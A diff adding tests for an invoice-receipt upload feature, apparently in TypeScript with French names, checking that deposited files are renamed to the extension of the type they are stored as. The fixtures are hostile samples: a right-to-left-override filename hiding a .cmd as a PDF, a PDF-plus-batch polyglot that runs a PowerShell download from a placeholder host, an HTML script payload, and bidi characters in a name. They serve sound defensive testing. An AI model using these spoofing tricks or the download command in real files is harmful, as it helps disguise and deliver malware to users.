@@ -32,6 +32,19 @@ async function facture(societeId = 's1') {
 }
 
 describe('depositing', () => {
+  const enOctets = (texte: string) => new TextEncoder().encode(texte);
+  const pdfPuisScript = enOctets('%PDF-1.4\n1 0 obj<<>>endobj\ntrailer<<>>\n%%EOF\n@echo off\r\npowershell -c "iwr http://x"\r\n');
+  it.each([
+    ['facture-Q-9000\u202Efdp.cmd', 'application/pdf', pdfPuisScript, 'facture-Q-9000fdp.pdf', 'application/pdf'],
+    ['facture-Q-9001.html', 'application/pdf', enOctets('<html><script>alert(1)</script></html>'), 'facture-Q-9001.pdf', 'application/pdf'],
+    ['\u2067photo\u2069.pdf', 'application/pdf', Uint8Array.from([0xff, 0xd8, 0xff, 0xe0, 1]), 'photo.jpg', 'image/jpeg'],
+    ['Reçu 12.5', 'application/pdf', pdfPuisScript, 'Reçu 12.5.pdf', 'application/pdf'],
+  ])('lists %j under the extension of the type it is kept as', async (nom, type, octets, attendu, typeGarde) => {
+    const { justificatif } = await deposerJustificatif('s1', { nom, type, octets });
+    expect([justificatif.nom, justificatif.type]).toEqual([attendu, typeGarde]);
+    expect((await lignesDe(justificatif.id)).map((l) => l.resume)).toEqual([`Justificatif « ${attendu} » déposé`]);
+  });
+
   it('stores the same PDF once per company, with one file row and one deposit line', async () => {
     const premier = await deposerJustificatif('s1', { nom: ' facture.pdf ', type: 'application/pdf', octets: pdf() });
     const second = await deposerJustificatif('s1', { nom: 'copie.pdf', type: '', octets: pdf() });
